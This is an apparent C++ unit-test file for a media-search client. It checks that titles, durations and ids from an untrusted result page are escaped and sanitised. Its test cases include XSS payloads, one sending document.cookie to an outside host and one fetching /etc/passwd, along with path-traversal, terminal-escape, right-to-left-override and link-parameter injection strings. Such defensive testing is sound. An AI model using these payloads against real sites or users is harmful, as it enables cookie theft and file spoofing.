// A result page of a site we do not control: what its titles can do to our page, to the
// link that brings them back, and to the file name they become.
#include "QtPrinters.h"

#include "BrowseFixture.h"
#include "FileFixtures.h"

#include "core/browse/ActionLink.h"
#include "core/browse/PatternSettings.h"
#include "core/browse/ResultPage.h"
#include "core/browse/SearchResult.h"
#include "core/common/Regex.h"
#include "core/download/DownloadChoices.h"

#include <QHash>
#include <QTemporaryDir>

#include <gtest/gtest.h>

#include <string_view>

using namespace velmaro;
using namespace std::literals;
using velmaro::test::AttributeText;
using velmaro::test::WriteBytes;

namespace {

QString Q(std::u16string_view text)
{
    return QString(reinterpret_cast<const QChar *>(text.data()), qsizetype(text.size()));
}

// The title in text and in an attribute, between markers the test finds again, and the link
// the page's Download link makes of it.
const char KTemplate[] =
    "<!-- begin block youtube -->"
    "<a title=\"{YT_TITLE}\" href=\"zoz:ACTION=Download&ID={YT_ID}&TITLE={YT_TITLE_URL}\">[[{YT_TITLE}]]</a> {RUN_TIME}\n"
    "<!-- end block youtube -->"
    "<!-- begin block pages --><a href=\"zoz:ACTION=FlipPage&PAGE={PAGE_ID}\">{PAGE}</a>\n<!-- end block pages -->";

TSettingLookup Patterns()
{
    static const QHash<QString, QString> table = {
        {QStringLiteral("Pattern.entry"), QStringLiteral("<div class=\"e\">(.*)</div><!-- /e -->")},
        {QStringLiteral("Pattern.id"), QStringLiteral("data-id=\"([^\"]+)\"")},
        {QStringLiteral("Pattern.title"), QStringLiteral("<h3>(.*)</h3>")},
        {QStringLiteral("Pattern.duration"), QStringLiteral("<span class=\"t\">(.*)</span>")},
        {QStringLiteral("Pattern.popularity2"), QStringLiteral("([0-9,]+) views")},
        {QStringLiteral("Pattern.pages"), QStringLiteral("<a class=\"p\">(.*)</a>")},
    };
    return [](const QString &name) { return table.value(name); };
}

QString EntryHtml(const QString &strId, const QString &strTitle, const QString &strTime = QStringLiteral("3:45"))
{
    return QStringLiteral("<div class=\"e\"><a data-id=\"%1\"></a><h3>").arg(strId) + strTitle
        + QStringLiteral("</h3><span class=\"t\">") + strTime + QStringLiteral("</span> 1,000 views</div><!-- /e -->\n");
}

class HostilePage : public ::testing::Test {
protected:
    void SetUp() override
    {
        ASSERT_TRUE(FDir.isValid());
        FTemplate = FDir.filePath(QStringLiteral("result.html"));
        ASSERT_TRUE(WriteBytes(FTemplate, KTemplate));
    }

    // Cuts the page and renders it.
    QString Render(const QString &strPage, TSearchResult &result)
    {
        result.StartRequest({}, QStringLiteral("k"), 1);
        const TSearchPatterns patterns(Patterns());
        const auto error = ExtractSearchPage(strPage, patterns, result, [] { return 0; });
        EXPECT_FALSE(error.has_value());
        QString message;
        const std::optional<QString> html = BuildResultPage(result, FTemplate, QString(), 1, message);
        EXPECT_TRUE(html.has_value()) << message.toStdString();
        return html.value_or(QString());
    }

    QTemporaryDir FDir;
    QString FTemplate;
};

struct TitleCase {
    const char *name;
    std::u16string_view html;   // the title as the site's page holds it
    std::u16string_view text;   // the title we keep and show
};

class HostileTitle : public HostilePage, public ::testing::WithParamInterface<TitleCase> {};

TEST_P(HostileTitle, IsShownAsTextAndComesBackAsTheSameSafeName)
{
    const TitleCase &c = GetParam();
    TSearchResult result;
    const QString html = Render(EntryHtml(QStringLiteral("vid_1"), Q(c.html)), result);
    ASSERT_EQ(result.Entries().size(), 1);
    EXPECT_EQ(result.Entries().at(0).Title, Q(c.text));

    // In the page: the escaped text, both as element text and as attribute value; nothing
    // of it is markup, and a browser reads back the text.
    const TRegex shown(QStringLiteral("\\[\\[(.*)\\]\\]"), TRegex::KNone);
    const TRegex attribute(QStringLiteral("title=\"([^\"]*)\""), TRegex::KNone);
    const QString text = shown.FirstGroup1(html).value_or(QStringLiteral("(missing)"));
    EXPECT_EQ(text, EscapeHtmlText(Q(c.text)));
    EXPECT_FALSE(text.contains(u'<') || text.contains(u'>') || text.contains(u'"'));
    EXPECT_EQ(AttributeText(attribute.FirstGroup1(html).value_or(QString())), Q(c.text));
    EXPECT_EQ(html.count(u'<'), 2) << html.toStdString();   // the template's own <a> and </a>

    // The Download link, split as a click on it is, gives the title back; the file name it
    // proposes holds no character that changes what it reads as or where it is.
    const TRegex href(QStringLiteral("href=\"([^\"]*)\""), TRegex::KNone);
    const TActionLink link = SplitActionLink(AttributeText(href.FirstGroup1(html).value_or(QString())), QString());
    ASSERT_EQ(link.Info.Action, UA_DOWNLOAD);
    const QString linkTitle = link.Info.Title;
    if (!Q(c.text).contains(u'<')) {   // the link form leaves tag-like text out
        EXPECT_EQ(linkTitle, Q(c.text));
    }
    const QString path = SaveToFullPath(QStringLiteral("/music"), DecodeSongTitle(linkTitle) + QStringLiteral(".mp3"),
                                        QStringLiteral(".mp3"));
    EXPECT_TRUE(path.startsWith(QStringLiteral("/music/"))) << path.toStdString();
    EXPECT_FALSE(path.mid(7).contains(u'/'));
    for (const QChar ch : path)
        EXPECT_FALSE(ch.unicode() < 0x20 || (ch.unicode() >= 0x7f && ch.unicode() <= 0x9f)
                     || (ch.unicode() >= 0x202a && ch.unicode() <= 0x202e)
                     || (ch.unicode() >= 0x2066 && ch.unicode() <= 0x2069))
            << "U+" << std::hex << int(ch.unicode());
}

INSTANTIATE_TEST_SUITE_P(
    Table, HostileTitle,
    ::testing::Values(
        TitleCase{"Entity", u"Rock &amp; Roll", u"Rock & Roll"},
        TitleCase{"ImageWithHandler", u"Nice song <img src=x onerror=\"new Image().src='//h/?'+document.cookie\">",
                  u"Nice song"},
        TitleCase{"Script", u"A<script>fetch('file:///etc/passwd')</script>B", u"AB"},
        TitleCase{"EscapedMarkupIsText", u"&lt;img src=x onerror=alert(1)&gt;", u"<img src=x onerror=alert(1)>"},
        TitleCase{"AttributeBreakout", u"\"><svg onload=alert(1)>x", u"\">x"},
        TitleCase{"QuotesAndApostrophes", u"Say &quot;Hi&quot; &#39;now&#39;", u"Say \"Hi\" 'now'"},
        TitleCase{"Nul", u"notes.txt\0 whatever"sv, u"notes.txt whatever"},
        TitleCase{"NulReference", u"notes.txt&#0; whatever", u"notes.txt\ufffd whatever"},
        TitleCase{"EncodedNulStaysText", u"notes.txt%2500 x", u"notes.txt%2500 x"},
        TitleCase{"PathSeparators", u"../../.config/autostart/x.desktop", u"../../.config/autostart/x.desktop"},
        TitleCase{"TerminalSequence", u"\x1b]0;owned\x07\x1b[2Jtitle", u"]0;owned[2Jtitle"},
        TitleCase{"C1", u"a\u0080b\u009bc", u"abc"},
        TitleCase{"RightToLeftOverride", u"Song \u202e3pm.exe", u"Song 3pm.exe"},
        TitleCase{"IsolatesAsReferences", u"x&#x2066;y&#8297;z", u"xyz"}),
    [](const auto &info) { return std::string(info.param.name); });

TEST_F(HostilePage, AVeryLongTitleIsCut)
{
    TSearchResult result;
    const QString html = Render(EntryHtml(QStringLiteral("v"), QString(200000, u'w')), result);
    ASSERT_EQ(result.Entries().size(), 1);
    EXPECT_EQ(result.Entries().at(0).Title->size(), 1000);
    EXPECT_LT(html.size(), 4000);
}

TEST_F(HostilePage, DurationIsTextToo)
{
    TSearchResult result;
    const QString html = Render(EntryHtml(QStringLiteral("v"), QStringLiteral("t"),
                                          QStringLiteral("<b onmouseover=x()>4:05</b>")),
                                result);
    ASSERT_EQ(result.Entries().size(), 1);
    EXPECT_EQ(result.Entries().at(0).Duration, QStringLiteral("4:05"));
    EXPECT_TRUE(html.contains(QStringLiteral("]]</a> 4:05\r\n"))) << html.toStdString();
}

// An id or a page number of the site goes into link addresses form-encoded: it cannot add
// parameters of its own (a later ACTION would win) to the link the user clicks.
TEST_F(HostilePage, IdsAndPageNumbersCannotAddLinkParameters)
{
    TSearchResult result;
    const QString html = Render(EntryHtml(QStringLiteral("v1&ACTION=Search&KEYWORD=evil"), QStringLiteral("t"))
                                    + QStringLiteral("<a class=\"p\">2&ACTION=Download&ID=x</a>\n"),
                                result);
    const TRegex href(QStringLiteral("href=\"([^\"]*)\""), TRegex::KNone);
    const QList<QString> links = href.AllGroup1(html);
    ASSERT_EQ(links.size(), 2);
    const TActionLink download = SplitActionLink(AttributeText(links.at(0)), QString());
    EXPECT_EQ(download.Info.Action, UA_DOWNLOAD);
    EXPECT_EQ(download.Info.Id, QStringLiteral("v1&ACTION=Search&KEYWORD=evil"));
    const TActionLink page = SplitActionLink(AttributeText(links.at(1)), QString());
    EXPECT_EQ(page.Info.Action, UA_FLIPPAGE);
    EXPECT_TRUE(page.Info.Id.isEmpty());
}

// A page with 5,000 entries (and as many page links) keeps the first 1,000 of each.
TEST_F(HostilePage, KeepsAtMostAThousandEntries)
{
    QString page;
    for (int i = 0; i < 5000; ++i)
        page += EntryHtml(QStringLiteral("id%1").arg(i), QStringLiteral("Song %1").arg(i));
    for (int i = 0; i < 5000; ++i)
        page += QStringLiteral("<a class=\"p\">%1</a>\n").arg(i + 1);
    TSearchResult result;
    const QString html = Render(page, result);
    EXPECT_EQ(result.Entries().size(), KMaxSearchEntries);
    EXPECT_EQ(result.ShownCount(), 1000);
    EXPECT_EQ(result.VCount(), 1000);
    EXPECT_EQ(result.Entries().last().Id, QStringLiteral("id999"));
    EXPECT_EQ(result.PageLinks().size(), 1000);
    EXPECT_EQ(html.count(QStringLiteral("[[Song ")), 1000);
}

} // namespace
